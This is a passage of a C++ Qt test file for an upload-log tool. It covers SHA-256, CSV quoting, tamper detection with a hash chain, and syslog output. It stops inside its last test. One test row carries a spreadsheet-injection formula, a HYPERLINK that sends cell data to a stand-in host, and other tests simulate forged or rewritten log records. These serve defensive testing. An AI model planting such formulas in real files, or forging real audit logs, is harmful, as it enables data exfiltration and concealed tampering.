#include "csvreader.h"
#include "logverification.h"
#include "sha256.h"
#include "syslogsocket.h"
#include "systemlog.h"
#include "uploadhistory.h"
#include "uploadlog.h"

#include <QCryptographicHash>
#include <QProcess>
#include <QScopeGuard>
#include <QTemporaryDir>
#include <QRandomGenerator>
#include <QRegularExpression>
#include <QSysInfo>
#include <QtTest>

#include <algorithm>

#ifndef Q_OS_WIN
#include <cerrno>
#include <unistd.h>
#endif

class UploadLogTest : public QObject
{
    Q_OBJECT

private slots:
    void sha256KnownDigests_data();
    void sha256KnownDigests();
    void sha256AnyLengthAnyPieces();
    void fieldsAreQuotedWhereNeeded();
    void formulasAreWrittenAsText_data();
    void formulasAreWrittenAsText();
    void diskThatFillsPartWay();
    void chainLinksEachRecord_data();
    void chainLinksEachRecord();
    void changesAreFound_data();
    void changesAreFound();
    void olderRecordsAreCoveredOnceChained();
    void namesOfEveryKindChain_data();
    void namesOfEveryKindChain();
    void blankLinesAfterAChange();
    void systemLogOfEachLineApart();
    void systemLogFromOutside_data();
    void systemLogFromOutside();
    void systemLogThatFails_data();
    void systemLogThatFails();
};

namespace {

// The header of the version before the chain.
const QByteArray olderHeader = UploadLog::olderHeaderLine().toUtf8() + ",Signed by,Operator";
const QByteArray digest = "9a3a45d01531a20e89ac6ae10b0b0beb0492acd7216a368aa062d1a5fecaf9cd";

// A record as an upload on line 4 of this computer makes it.
UploadRecord recordOf(const QString &time, const QString &project, const QString &result)
{
    UploadRecord record = UploadRecord::now();
    record.time = QDateTime::fromString(time, Qt::ISODate);
    record.line = "Line4";
    record.project = project;
    record.packages = QStringList{project + ".hmi"};
    record.binary = project + "\\bin\\p.bin";
    record.size = 6;
    record.sha256 = QString::fromLatin1(digest);
    record.result = result;
    record.exitCode = result == "started" ? QString() : result == "failed" ? QStringLiteral("1") : QStringLiteral("0");
    record.seconds = result == "started" ? -1 : 2.4;
    return record;
}

QByteArray sha256Hex(const QByteArray &bytes)
{
    return QCryptographicHash::hash(bytes, QCryptographicHash::Sha256).toHex();
}

QByteArray readAll(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

void writeAll(const QString &path, const QByteArray &bytes)
{
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
    QCOMPARE(file.write(bytes), qint64(bytes.size()));
}

// The lines of a file, each with its line end.
QList<QByteArray> linesOf(const QByteArray &bytes)
{
    QList<QByteArray> lines;
    for (int start = 0; start < bytes.size();) {
        const int end = bytes.indexOf('\n', start);
        const int next = end < 0 ? bytes.size() : end + 1;
        lines.append(bytes.mid(start, next - start));
        start = next;
    }
    return lines;
}

// A record's line with its Chain made again from the one before, as
// somebody who rewrites a log would make it: its bytes up to the comma
// before the Chain, then the digest.
QByteArray rechained(const QByteArray &line, const QByteArray &previous)
{
    const QByteArray record = line.left(line.size() - 2 - 65);
    return record + ',' + sha256Hex(previous + record) + "\r\n";
}

QByteArray chainOf(const QByteArray &line)
{
    return line.trimmed().right(64);
}

} // namespace

void UploadLogTest::sha256KnownDigests_data()
{
    QTest::addColumn<QByteArray>("message");
    QTest::addColumn<QByteArray>("digest");

    // FIPS 180-4's examples, and a million times "a".
    QTest::newRow("empty") << QByteArray() << QByteArray("e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855");
    QTest::newRow("abc") << QByteArray("abc") << QByteArray("ba7816bf8f01cfea414140de5dae2223b00361a396177a9cb410ff61f20015ad");
    QTest::newRow("two blocks") << QByteArray("abcdbcdecdefdefgefghfghighijhijkijkljklmklmnlmnomnopnopq")
                                << QByteArray("248d6a61d20638b8e5c026930c3e6039a33ce45964ff2167f6ecedd419db06c1");
    QTest::newRow("a million a") << QByteArray(1000000, 'a')
                                 << QByteArray("cdc76e5c9914fb9281a1c7e284d73e67f1809a48a497200e046d39ccc7112cd0");
}

void UploadLogTest::sha256KnownDigests()
{
    QFETCH(QByteArray, message);
    QFETCH(QByteArray, digest);
    Sha256 hash;
    hash.addData(message.constData(), message.size());
    QCOMPARE(hash.result().toHex(), digest);
}

// Every length around the block and padding boundaries, fed whole and in
// pieces of every size from 1 to 130 bytes, against Qt's own digest.
void UploadLogTest::sha256AnyLengthAnyPieces()
{
    QRandomGenerator random(2026);
    QByteArray data(300, Qt::Uninitialized);
    random.fillRange(reinterpret_cast<quint32 *>(data.data()), data.size() / 4);
    for (int length = 0; length <= data.size(); ++length) {
        const QByteArray message = data.left(length);
        const QByteArray expected = QCryptographicHash::hash(message, QCryptographicHash::Sha256);
        for (int piece = 1; piece <= 130; piece += (length < 130 ? 1 : 43)) {
            Sha256 hash;
            for (int at = 0; at < length; at += piece)
                hash.addData(message.constData() + at, qMin(piece, length - at));
            QVERIFY2(hash.result() == expected, qPrintable(QString("%1 bytes in pieces of %2").arg(length).arg(piece)));
        }
    }
}

void UploadLogTest::fieldsAreQuotedWhereNeeded()
{
    UploadRecord record;
    record.time = QDateTime(QDate(2026, 3, 29), QTime(1, 30, 5), Qt::OffsetFromUTC, -5 * 3600 - 30 * 60);
    record.user = "anna";
    record.computer = "PC-7";
    record.line = "Line 4";
    record.project = "Pa,n\"el";
    record.packages = QStringList{"a.hmi", "b,c.hmi"};
    record.binary = "Pa,n\"el\\bin\\panel.bin";
    record.size = 0;
    record.sha256 = "e3b0";
    record.result = "not started: the binary was\nnot found";
    record.seconds = 12.24;
    record.version = "1.4.0";
    QCOMPARE(UploadLog::recordLine(record),
             QStringLiteral("2026-03-29T01:30:05-05:30,anna,PC-7,Line 4,\"Pa,n\"\"el\",\"a.hmi; b,c.hmi\","
                            "\"Pa,n\"\"el\\bin\\panel.bin\",0,e3b0,not started: the binary was not found,,12.2,1.4.0,,"));
}

void UploadLogTest::formulasAreWrittenAsText_data()
{
    QTest::addColumn<QString>("name");  // a project's name, from a package
    QTest::addColumn<QString>("read");  // the field as a CSV reader reads it back

    QTest::newRow("a formula") << "=1+1" << "'=1+1";
    QTest::newRow("a link that sends the sheet away")
        << "=HYPERLINK(\"http://example.invalid/?\"&A1;\"Conveyor\")"
        << "'=HYPERLINK(\"http://example.invalid/?\"&A1;\"Conveyor\")";
    QTest::newRow("a plus") << "+1" << "'+1";
    QTest::newRow("a minus") << "-1" << "'-1";
    QTest::newRow("an at sign") << "@SUM(A1)" << "'@SUM(A1)";
    QTest::newRow("a tab first") << "\t=1" << "'\t=1";
    QTest::newRow("a carriage return first") << "\r=1" << "' =1";
    QTest::newRow("plain") << "Conveyor" << "Conveyor";
    QTest::newRow("a comma") << "Con,veyor" << "Con,veyor";
    QTest::newRow("a quote") << "Con\"veyor" << "Con\"veyor";
    QTest::newRow("a formula sign inside") << "Line=4+1" << "Line=4+1";
    // Spreadsheets in German, French or Polish split at ";" by default,
    // others at a tab: a field that holds one is quoted, so that it stays
    // one cell of text whatever the separator.
    QTest::newRow("a formula behind a semicolon") << "a;=40+2;b" << "a;=40+2;b";
    QTest::newRow("a formula behind a tab") << "a\t=40+2" << "a\t=40+2";
}

// Names come from packages: a field that a spreadsheet would run is
// written as text, every other field as it is, and the older records stay.
void UploadLogTest::formulasAreWrittenAsText()
{
    QFETCH(QString, name);
    QFETCH(QString, read);
    QTemporaryDir folder;
    const QString log = folder.filePath("upload-log.csv");
    const QByteArray older = "\xEF\xBB\xBF" + UploadLog::headerLine().toUtf8()
                             + "\r\n2026-12-01T08:00:00+01:00,anna,PC-7,Line4,=1+1,,,,,uploaded,0,1.2,1.3.0\r\n";
    QFile file(log);
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.write(older);
    file.close();

    UploadRecord record;
    record.time = QDateTime::currentDateTime();
    record.project = name;
    record.packages = QStringList{name + ".hmi"};
    record.result = "uploaded";
    QString error;
    QVERIFY2(UploadLog::append(log, record, &error), qPrintable(error));

    QVERIFY(file.open(QIODevice::ReadOnly));
    const QByteArray bytes = file.readAll();
    QVERIFY(bytes.startsWith(older));
    const QList<QStringList> records = readCsv(bytes, &error);
    QVERIFY2(error.isEmpty(), qPrintable(error));
    QCOMPARE(records.size(), 3);
    QCOMPARE(records.at(1).at(4), QStringLiteral("=1+1"));
    QCOMPARE(records.at(2).at(4), read);
    QCOMPARE(records.at(2).at(5), QString(read + ".hmi"));
    // Split at ";" or a tab outside quotes, as such a spreadsheet does, the
    // record keeps the name in one field, and no field starts a formula.
    const QByteArray line = bytes.mid(older.size()).trimmed();
    for (const char separator : {';', '\t'}) {
        QStringList fields;
        QString field;
        bool quoted = false;
        for (const QChar c : QString::fromUtf8(line)) {
            if (c == '"')
                quoted = !quoted;
            else if (c == separator && !quoted)
                fields.append(field), field.clear();
            else
                field += c;
        }
        fields.append(field);
        for (const QString &part : fields)
            QVERIFY2(part.isEmpty() || !QStringLiteral("=+-@").contains(part.at(0)), qPrintable(part));
        const bool named = std::any_of(fields.cbegin(), fields.cend(), [&](const QString &part) {
            return part.contains(QString(read).remove('"').remove('\''));
        });
        QVERIFY2(named || read.contains('"'), qPrintable(fields.join(" | ")));
    }
}

// A record that fills the disk part-way is not in the log at all, and the
// reason is the system's.
void UploadLogTest::diskThatFillsPartWay()
{
#ifdef Q_OS_WIN
    QSKIP("a disk of a few kilobytes is made with a tmpfs mount, on Linux as root only");
#else
    if (::geteuid() != 0)
        QSKIP("a disk of a few kilobytes is made with a tmpfs mount, as root only");
    QTemporaryDir folder;
    QCOMPARE(QProcess::execute("mount", {"-t", "tmpfs", "-o", "size=8k", "tmpfs", folder.path()}), 0);
    const auto unmount = qScopeGuard([&] { QProcess::execute("umount", {folder.path()}); });

    // A first record of nearly a block, then the disk filled up: the next
    // record gets part of its bytes into that block, and no more.
    UploadRecord record;
    record.time = QDateTime::currentDateTime();
    record.project = QString(3780, 'p');
    record.result = "uploaded";
    const QString log = folder.filePath("upload-log.csv");
    QString error;
    QVERIFY2(UploadLog::append(log, record, &error), qPrintable(error));
    QFile filler(folder.filePath("filler"));
    QVERIFY(filler.open(QIODevice::WriteOnly | QIODevice::Unbuffered));
    while (filler.write(QByteArray(512, 'f')) > 0) {
    }
    filler.close();
    QFile file(log);
    QVERIFY(file.open(QIODevice::ReadOnly));
    const QByteArray before = file.readAll();
    file.close();
    QVERIFY2(before.size() < 4096 && before.size() > 4000, qPrintable(QString::number(before.size())));

    record.project = QStringLiteral("Second");
    QVERIFY2(!UploadLog::append(log, record, &error), "the second record was written");
    QCOMPARE(error, qt_error_string(ENOSPC));
    QVERIFY(file.open(QIODevice::ReadOnly));
    QCOMPARE(file.readAll(), before);
#endif
}

void UploadLogTest::chainLinksEachRecord_data()
{
    QTest::addColumn<QByteArray>("before"); // the log before the records are appended

    QTest::newRow("a new log") << QByteArray();
    QTest::newRow("a log of older versions")
        << "\xEF\xBB\xBF" + olderHeader
               + "\r\n2026-12-01T08:00:00+01:00,anna,PC-7,Line4,Panel,panel.hmi,Panel\\bin\\panel.bin,6," + digest
               + ",uploaded,0,1.2,1.3.0\r\n2026-12-01T09:00:00+01:00,anna,PC-7,Line4,Panel,panel.hmi,Panel\\bin\\panel.bin,6,"
               + digest + ",uploaded,0,1.2,1.4.0,,mes-7\r\n";
    QTest::newRow("a log whose last record was cut short")
        << "\xEF\xBB\xBF" + olderHeader + "\r\n2026-12-01T08:00:00+01:00,anna,PC-7,Line4,\"Pa,n";
}

// Each record's Chain is the SHA-256 of the Chain before it and of all the
// file holds from there to the comma before it: the first from the digest
// of the header line, over what older versions wrote and what a crash
// left. What was there stays as it was.
void UploadLogTest::chainLinksEachRecord()
{
    QFETCH(QByteArray, before);
    QTemporaryDir folder;
    const QString log = folder.filePath("upload-log.csv");
    if (!before.isEmpty())
        writeAll(log, before);
    SyslogSocket syslog(folder.filePath("log"));
    const QStringList results{"started", "uploaded", "started", "failed"};
    for (int i = 0; i < results.size(); ++i) {
        QString error;
        QVERIFY2(UploadLog::append(log, recordOf(QString("2026-12-14T09:4%1:07+01:00").arg(i / 2), "Conveyor",
                                                 results.at(i)),
                                   &error),
                 qPrintable(error));
    }
    const QByteArray bytes = readAll(log);
    QVERIFY(bytes.startsWith(before.isEmpty() ? "\xEF\xBB\xBF" + UploadLog::headerLine().toUtf8() + "\r\n" : before));
    const QList<QByteArray> lines = linesOf(bytes);
    QByteArray previous = sha256Hex(lines.first());
    qint64 from = lines.first().size();
    qint64 at = 0;
    for (int i = lines.size() - results.size(); i < lines.size(); ++i) {
        const QByteArray &line = lines.at(i);
        at = bytes.indexOf(line, from);
        QVERIFY(line.endsWith("\r\n"));
        const qint64 comma = at + line.size() - 2 - 65;
        QCOMPARE(bytes.at(int(comma)), ',');
        const QByteArray chain = chainOf(line);
        QCOMPARE(chain, sha256Hex(previous + bytes.mid(int(from), int(comma - from))));
        previous = chain;
        from = at + line.size();
    }
    QString error;
    const QList<QStringList> records = readCsv(bytes, &error);
    QVERIFY2(error.isEmpty(), qPrintable(error));
    QCOMPARE(records.last().size(), 17);
    const UploadHistory history(log);
    QCOMPARE(history.chainSummary().finding.state, LogChain::Finding::Whole);
    QCOMPARE(history.chainSummary().finding.lastChained, qint64(lines.size()));
    QCOMPARE(history.chainSummary().chained, 2);
}

void UploadLogTest::changesAreFound_data()
{
    QTest::addColumn<QString>("change");
    QTest::addColumn<qint64>("changedLine");  // where the chain breaks; 0: it holds
    QTest::addColumn<qint64>("recordsAfter");
    QTest::addColumn<QStringList>("notInFile"); // what the system log holds that the file does not
    QTest::addColumn<QStringList>("entries");   // the history's uploads: line, mark

    // The log: line 1 the header, then Conveyor started and uploaded (2,
    // 3), Press started and uploaded (4, 5), Conveyor started and failed
    // (6, 7).
    QTest::newRow("unchanged") << "none" << qint64(0) << qint64(0) << QStringList()
                               << QStringList{"3 chained", "5 chained", "7 chained"};
    QTest::newRow("a result changed") << "result" << qint64(5) << qint64(2) << QStringList()
                                      << QStringList{"3 chained", "5 changed here", "7 after the change"};
    QTest::newRow("a digest changed") << "digest" << qint64(4) << qint64(3) << QStringList()
                                      << QStringList{"3 chained", "4 changed here", "5 after the change",
                                                     "7 after the change"};
    QTest::newRow("a record deleted in the middle")
        << "delete" << qint64(4) << qint64(2) << QStringList{"Press started"}
        << QStringList{"3 chained", "4 changed here", "6 after the change"};
    QTest::newRow("two records swapped") << "swap" << qint64(4) << qint64(3) << QStringList()
                                         << QStringList{"3 chained", "4 changed here", "5 after the change",
                                                        "7 after the change"};
    QTest::newRow("a forged record appended with a made-up chain")
        << "forged" << qint64(8) << qint64(0) << QStringList()
        << QStringList{"3 chained", "5 chained", "7 chained", "8 changed here"};
    QTest::newRow("a record appended without a chain")
        << "unchained" << qint64(8) << qint64(0) << QStringList()
        << QStringList{"3 chained", "5 chained", "7 chained", "8 changed here"};
    QTest::newRow("the header changed") << "header" << qint64(2) << qint64(5) << QStringList()
                                        << QStringList{"1 before the chain", "3 changed here", "5 after the change",
                                                       "7 after the change"};
    QTest::newRow("the tail cut off") << "tail" << qint64(0) << qint64(0)
                                      << QStringList{"Conveyor started", "Conveyor failed"}
                                      << QStringList{"3 chained", "5 chained"};
    QTest::newRow("the tail cut off inside a record")
        << "tail inside" << qint64(7) << qint64(0) << QStringList{"Conveyor failed"}
        << QStringList{"3 chained", "5 chained", "6 chained", "7 changed here"};
    // Only the system log knows.
    QTest::newRow("the whole log and its chain written anew")
        << "rewrite" << qint64(0) << qint64(0) << QStringList{"Press uploaded", "Conveyor started", "Conveyor failed"}
        << QStringList{"3 chained", "5 chained", "7 chained"};
}

// A real log, told to the system log as it was written, then changed as
// somebody with the right to write the line folder changes it: the chain
// finds each change but a log written anew with its chain, which the
// system log finds, as it finds the records the file lost.
void UploadLogTest::changesAreFound()
{
    QFETCH(QString, change);
    QFETCH(qint64, changedLine);
    QFETCH(qint64, recordsAfter);
    QFETCH(QStringList, notInFile);
    QFETCH(QStringList, entries);
    QTemporaryDir folder;
    const QString log = folder.filePath("upload-log.csv");
    const QString computer = QSysInfo::machineHostName();
    QByteArray told;
    {
        SyslogSocket syslog(folder.filePath("log"));
        const QList<QStringList> uploads{{"2026-12-14T09:41:07+01:00", "Conveyor", "uploaded"},
                                         {"2026-12-16T14:02:30+01:00", "Press", "uploaded"},
                                         {"2026-12-17T09:41:00+01:00", "Conveyor", "failed"}};
        for (const QStringList &upload : uploads) {
            for (const QString &result : {QStringLiteral("started"), upload.at(2)}) {
                QString error;
                QVERIFY2(UploadLog::append(log, recordOf(upload.at(0), upload.at(1), result), &error), qPrintable(error));
            }
        }
#ifdef Q_OS_WIN
        // Wine cannot read its events back: the system log is the file's own
        // records, as the Event Log would hold them.
        QString error;
        for (const QStringList &record : readCsv(readAll(log), &error).mid(1))
            told += "Dec 14 09:41:07 " + computer.toUtf8() + " upload[1]: record event=\"1\" time=\"" + record.at(0).toUtf8()
                    + "\" computer=\"" + computer.toUtf8() + "\" line=\"Line4\" project=\"" + record.at(4).toUtf8()
                    + "\" result=\"" + record.at(9).toUtf8() + "\" chain=\"" + record.at(16).toUtf8() + "\"\n";
#else
        const QList<QByteArray> datagrams = syslog.received();
        QCOMPARE(datagrams.size(), 6);
        told = SyslogSocket::asSyslogFile(datagrams, computer);
#endif
    }
    const QString syslogFile = folder.filePath("syslog");
    writeAll(syslogFile, "Dec 14 09:40:00 " + computer.toUtf8() + " kernel: another program's line\n" + told);

    QList<QByteArray> lines = linesOf(readAll(log));
    QCOMPARE(lines.size(), 7);
    if (change == "result") {
        lines[4].replace(",uploaded,", ",failed,");
    } else if (change == "digest") {
        lines[3].replace(digest, QByteArray(digest).replace(0, 1, "8"));
    } else if (change == "delete") {
        lines.removeAt(3);
    } else if (change == "swap") {
        lines.swapItemsAt(3, 4);
    } else if (change == "forged") {
        QByteArray forged = lines[6];
        forged.replace(",failed,1,", ",uploaded,0,");
        lines.append(forged.left(forged.size() - 66) + sha256Hex("forged") + "\r\n");
    } else if (change == "unchained") {
        // As the version before wrote it, without the last two columns.
        QByteArray forged = lines[6];
        forged.replace(",failed,1,", ",uploaded,0,");
        lines.append(forged.left(forged.lastIndexOf(',', forged.size() - 68)) + "\r\n");
    } else if (change == "header") {
        lines[0].replace("Time,", "Zeit,");
    } else if (change == "tail") {
        lines = lines.mid(0, 5);
    } else if (change == "tail inside") {
        lines[6].truncate(lines[6].size() / 2);
    } else if (change == "rewrite") {
        lines[4].replace(",uploaded,", ",failed,");
        for (int i = 4; i < lines.size(); ++i)
            lines[i] = rechained(lines[i], chainOf(lines[i - 1]));
    }
    writeAll(log, lines.join());

    const LogVerification verification
        = LogVerification::check(log, SystemLog::readFile(syslogFile, QStringLiteral("Line4"), computer));
    QVERIFY(verification.systemLog.read);
    QCOMPARE(verification.systemLog.records.size(), 6);
    QCOMPARE(verification.chain.changedLine, changedLine);
    QCOMPARE(verification.chain.state, changedLine ? LogChain::Finding::Changed : LogChain::Finding::Whole);
    QCOMPARE(verification.chain.recordsAfter, recordsAfter);
    QStringList missing;
    for (const SystemLog::Told &record : verification.notInFile)
        missing.append(record.project + " " + record.result);
    QCOMPARE(missing, notInFile);
    QCOMPARE(verification.isWhole(), change == "none");
    if (changedLine == 4) {
        QCOMPARE(verification.chain.changedTime, QStringLiteral("2026-12-16T14:02:30+01:00"));
        QCOMPARE(verification.chain.changedProject, QStringLiteral("Press"));
    }

    // The history marks the same uploads.
    const UploadHistory history(log);
    QStringList marked;
    const QStringList marks{"chained", "before the chain", "after the change", "changed here"};
    for (const UploadHistory::Entry &entry : history.entries())
        marked.append(QString("%1 %2").arg(entry.line).arg(marks.at(entry.chain)));
    QCOMPARE(marked, entries);
    QCOMPARE(history.chainSummary().finding.changedLine, changedLine);
}

// A log that older versions began: its records are from before the
// chain, and once a record is chained they are covered by it.
void UploadLogTest::olderRecordsAreCoveredOnceChained()
{
    QTemporaryDir folder;
    const QString log = folder.filePath("upload-log.csv");
    const QByteArray older = "\xEF\xBB\xBF" + olderHeader
                             + "\r\n2026-12-01T08:00:00+01:00,anna,PC-7,Line4,Panel,panel.hmi,Panel\\bin\\panel.bin,6,"
                             + digest + ",uploaded,0,1.2,1.3.0\r\n";
    writeAll(log, older);
    UploadHistory history(log);
    QCOMPARE(history.chainSummary().finding.state, LogChain::Finding::Unchained);
    QCOMPARE(history.entries().first().chain, UploadHistory::Entry::BeforeChain);
    QCOMPARE(history.entries().first().result, QStringLiteral("uploaded"));

    SyslogSocket syslog(folder.filePath("log"));
    for (const QString &result : {QStringLiteral("started"), QStringLiteral("uploaded")}) {
        QString error;
        QVERIFY2(UploadLog::append(log, recordOf("2026-12-14T09:41:07+01:00", "Conveyor", result), &error),
                 qPrintable(error));
    }
    QVERIFY(readAll(log).startsWith(older));
    history = UploadHistory(log);
    QCOMPARE(history.chainSummary().finding.state, LogChain::Finding::Whole);
    QCOMPARE(history.chainSummary().finding.firstChained, qint64(3));
    QCOMPARE(history.chainSummary().beforeChain, 1);
    QCOMPARE(history.chainSummary().chained, 1);

    // The older record changed since: the chain breaks at the first record
    // that covers it.
    QByteArray bytes = readAll(log);
    writeAll(log, bytes.replace(",uploaded,0,1.2,1.3.0", ",failed,0,1.2,1.3.0"));
    history = UploadHistory(log);
    QCOMPARE(history.chainSummary().finding.state, LogChain::Finding::Changed);
    QCOMPARE(history.chainSummary().finding.changedLine, qint64(3));
    // The upload whose start record covers it.
    QCOMPARE(history.entries().last().chain, UploadHistory::Entry::ChangedHere);
    QCOMPARE(history.entries().first().chain, UploadHistory::Entry::BeforeChain);
}

void UploadLogTest::namesOfEveryKindChain_data()
{
    QTest::addColumn<QString>("project");

    QTest::newRow("a comma") << "Con,veyor";
    QTest::newRow("a quote") << "Con\"veyor";
    QTest::newRow("a comma in quotes") << "Con, \"Belt, 2\"";
    QTest::newRow("a formula") << "=1+1";
    QTest::newRow("a tab first") << "\t=1";
}

// A record whose fields the log must quote, or write as text, chains as
// any other; changed, the check names its project as it was uploaded.
void UploadLogTest::namesOfEveryKindChain()
{
    QFETCH(QString, project);
    QTemporaryDir folder;
    const QString log = folder.filePath("upload-log.csv");
    SyslogSocket syslog(folder.filePath("log"));
    for (const QString &name : {project, QStringLiteral("Press")}) {
        for (const QString &result : {QStringLiteral("started"), QStringLiteral("uploaded")}) {
            QString error;
            QVERIFY2(UploadLog::append(log, recordOf("2026-12-14T09:41:07+01:00", name, result), &error),
                     qPrintable(error));
        }
    }
    UploadHistory history(log);
    QCOMPARE(history.chainSummary().finding.state, LogChain::Finding::Whole);
    QCOMPARE(history.chainSummary().chained, 2);
    QCOMPARE(history.entries().first().project, project);

    QList<QByteArray> lines = linesOf(readAll(log));
    QCOMPARE(lines.size(), 5);
    QVERIFY(lines[2].contains(",uploaded,"));
    lines[2].replace(",uploaded,", ",failed,");
    writeAll(log, lines.join());
    history = UploadHistory(log);
    const LogChain::Finding finding = history.chainSummary().finding;
    QCOMPARE(finding.state, LogChain::Finding::Changed);
    QCOMPARE(finding.changedLine, qint64(3));
    QCOMPARE(finding.changedProject, project);
    QCOMPARE(finding.recordsAfter, qint64(2));
}

// A log saved again by an editor that ends it with an empty line, or
// leaves one between records: an empty line is no record, and counts
// among none of those after a change.
void UploadLogTest::blankLinesAfterAChange()
{
    QTemporaryDir folder;
    const QString log = folder.filePath("upload-log.csv");
    SyslogSocket syslog(folder.filePath("log"));
    for (const QString &name : {QStringLiteral("Conveyor"), QStringLiteral("Press"), QStringLiteral("Belt")}) {
        for (const QString &result : {QStringLiteral("started"), QStringLiteral("uploaded")}) {
            QString error;
            QVERIFY2(UploadLog::append(log, recordOf("2026-12-14T09:41:07+01:00", name, result), &error),
                     qPrintable(error));
        }
    }
    QList<QByteArray> lines = linesOf(readAll(log));
    QCOMPARE(lines.size(), 7);
    lines[2].replace(",uploaded,", ",failed,");
    lines.insert(5, "\r\n");
    lines.append("\r\n");
    lines.append("\r\n");
    writeAll(log, lines.join());
    const LogChain::Finding finding = UploadHistory(log).chainSummary().finding;
    QCOMPARE(finding.state, LogChain::Finding::Changed);
    QCOMPARE(finding.changedLine, qint64(3));
    QCOMPARE(finding.changedProject, QStringLiteral("Conveyor"));
    QCOMPARE(finding.recordsAfter, qint64(4));
    QCOMPARE(finding.records, qint64(6));
}

// The system log holds the records of every line of the computer, and of
// other computers where it collects theirs: each line's are its own, also
// beside a line whose name begins as its does. Line names compare as the
// file system compares them.
void UploadLogTest::systemLogOfEachLineApart()
{
    QTemporaryDir folder;
    const QString computer = QSysInfo::machineHostName();
    QByteArray told;
    const QList<QStringList> records{{computer, "Line4", "Conveyor"}, {computer, "Line40", "Press"},
                                     {computer, "line4", "Belt"}, {"OTHER-PC", "Line4", "Mixer"}};
    for (const QStringList &record : records) {
        told += "Dec 14 09:41:07 " + record.at(0).toUtf8() + " upload[4711]: record event=\"2\" "
                "time=\"2026-12-14T09:41:07+01:00\" computer=\"" + record.at(0).toUtf8() + "\" line=\""
                + record.at(1).toUtf8() + "\" project=\"" + record.at(2).toUtf8() + "\" result=\"uploaded\" chain=\""
                + sha256Hex(record.join(' ').toUtf8()) + "\"\n";
    }
    const QString file = folder.filePath("syslog");
    writeAll(file, told);
    const auto projectsOf = [&](const QString &line) {
        QStringList projects;
        for (const SystemLog::Told &record : SystemLog::readFile(file, line, computer).records)
            projects.append(record.project);
        return projects;
    };
#ifdef Q_OS_WIN
    QCOMPARE(projectsOf("Line4"), (QStringList{"Conveyor", "Belt"}));
#else
    QCOMPARE(projectsOf("Line4"), QStringList{"Conveyor"});
#endif
    QCOMPARE(projectsOf("Line40"), QStringList{"Press"});
    QCOMPARE(projectsOf("Line"), QStringList());
}

void UploadLogTest::systemLogFromOutside_data()
{
    QTest::addColumn<QString>("result");
    QTest::addColumn<int>("event");
    QTest::addColumn<int>("priority"); // facility user (8) and the severity

    QTest::newRow("started") << "started" << 1 << 8 + 6;
    QTest::newRow("uploaded") << "uploaded" << 2 << 8 + 6;
    QTest::newRow("failed") << "failed" << 3 << 8 + 3;
    QTest::newRow("changed during") << "failed: the binary changed during the upload" << 3 << 8 + 3;
    QTest::newRow("cancelled") << "cancelled" << 4 << 8 + 4;
    QTest::newRow("not started") << "not started: the binary was not found" << 5 << 8 + 4;
    QTest::newRow("cut off") << "cut off after 10 seconds without any output" << 6 << 8 + 3;
    QTest::newRow("crashed") << "crashed" << 7 << 8 + 3;
}

// What syslog gets, read from a socket of the test's own: one line for
// each record, with its fields and the Chain the file gives it, that reads
// back whatever the names hold.
void UploadLogTest::systemLogFromOutside()
{
#ifdef Q_OS_WIN
    QSKIP("syslog is Linux's: the Event Log is tested through the program under Wine (tst_commandline)");
#else
    QFETCH(QString, result);
    QFETCH(int, event);
    QFETCH(int, priority);
    QTemporaryDir folder;
    SyslogSocket syslog(folder.filePath("log"));
    QVERIFY(syslog.isOpen());
    UploadRecord record = recordOf("2026-12-14T09:41:07+01:00", "Pa\"n\\el\n2", result);
    record.operatorName = "mes-7";
    const QString log = folder.filePath("upload-log.csv");
    QString error;
    QVERIFY2(UploadLog::append(log, record, &error), qPrintable(error));

    const QList<QByteArray> datagrams = syslog.received();
    QCOMPARE(datagrams.size(), 1);
    const QByteArray datagram = datagrams.first();
    const QRegularExpressionMatch match
        = QRegularExpression("^<(\\d+)>[A-Z][a-z]{2} [ 1-3]\\d \\d\\d:\\d\\d:\\d\\d upload\\[(\\d+)\\]: (.*)$")
              .match(QString::fromUtf8(datagram));
    QVERIFY2(match.hasMatch(), datagram.constData());
    QCOMPARE(match.captured(1).toInt(), priority);
    QCOMPARE(match.captured(2).toLongLong(), QCoreApplication::applicationPid());
    const QStringList fields = readCsv(readAll(log), &error).last();
    QCOMPARE(fields.at(15), QString()); // told
    const QString seconds = result == "started" ? QString() : QStringLiteral("2.4");
    const QString exitCode = record.exitCode;
    QCOMPARE(match.captured(3),
             QString("record event=\"%1\" time=\"2026-12-14T09:41:07+01:00\" user=\"%2\" computer=\"%3\" line=\"Line4\" "
                     "project=\"Pa\\\"n\\\\el\\x0a2\" packages=\"Pa\\\"n\\\\el\\x0a2.hmi\" binary=\"Pa\\\"n\\\\el\\x0a2\\\\bin\\\\p.bin\" "
                     "size=\"6\" sha256=\"%4\" result=\"%5\" exitCode=\"%6\" seconds=\"%7\" version=\"%8\" signedBy=\"\" "
                     "operator=\"mes-7\" chain=\"%9\"")
                 .arg(event)
                 .arg(record.user, record.computer, QString::fromLatin1(digest), result, exitCode, seconds, record.version,
                      fields.at(16)));
    // Read back from a syslog file, as --verify-log reads it.
    const QString file = folder.filePath("syslog");
    writeAll(file, SyslogSocket::asSyslogFile(datagrams, record.computer));
    const SystemLog::Reading reading = SystemLog::readFile(file, "Line4", record.computer);
    QVERIFY(reading.read);
    QCOMPARE(reading.records.size(), 1);
    QCOMPARE(reading.records.first().project, QStringLiteral("Pa\"n\\el\n2"));
    QCOMPARE(reading.records.first().chain, fields.at(16).toLatin1());
    QCOMPARE(SystemLog::readFile(file, "Line5", record.computer).records.size(), 0);
    QCOMPARE(SystemLog::readFile(file, "Line4", "OTHER-PC").records.size(), 0);
#endif
}

void UploadLogTest::systemLogThatFails_data()
{
    QTest::addColumn<QString>("how");
    QTest::addColumn<QString>("reason"); // the end of the record's field System log
    QTest::newRow("no syslog") << "missing" << ": " + qt_error_string(ENOENT);
    QTest::newRow("a syslog that takes no more") << "full" << ": " + qt_error_string(EAGAIN);
}

// Writing to the system log never holds an upload back: where it fails
// the record still goes into the file, says so, and chains.
void UploadLogTest::systemLogThatFails()
{
#ifdef Q_OS_WIN
    QSKIP("syslog is Linux's; Windows takes every event");
#else
    QFETCH(QString, how);
    QFETCH(QString, reason);
    QTemporaryDir folder;
    SyslogSocket syslog(folder.filePath(how == "full" ? "log" : "elsewhere"));
    if (how == "missing")
        SystemLog::setSocketPath(folder.filePath("log"));
    const QString log = folder.filePath("upload-log.csv");
